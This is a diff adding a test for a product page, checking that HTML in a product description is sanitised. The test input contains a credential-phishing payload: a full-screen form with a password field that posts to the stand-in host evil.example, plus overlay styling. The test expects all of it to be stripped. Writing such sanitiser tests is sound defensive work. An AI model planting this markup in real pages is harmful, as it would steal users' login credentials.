@@ -43,6 +43,21 @@ afterEach(() => {
 });
 
 describe('product bundle', () => {
+  it('cleans the description by the rules of all content markup', async () => {
+    await startProduct(
+      {
+        ...shirt,
+        description:
+          '<p>Oferta</p><style>form{position:fixed;inset:0}</style><form action="https://evil.example/">' +
+          '<input type="password"><button>Entrar</button></form><dialog open>x</dialog>' +
+          '<p class="navbar-fixed-top" style="position:fixed;color:red" name="JSONPath">y</p>',
+      },
+      undefined,
+    );
+    const description = harness.main.querySelector('.product-description');
+    expect(description?.innerHTML).toBe('<p>Oferta</p>Entrarx<p style="color: red">y</p>');
+  });
+
   it('shows photo, title, cleaned description, price and the configured label', async () => {
     await startProduct(shirt, undefined, { currency: 'BRL', addToCartButtonLabel: 'Adicionar ao carrinho' });
     const content = harness.main.querySelector('.container-fluid');
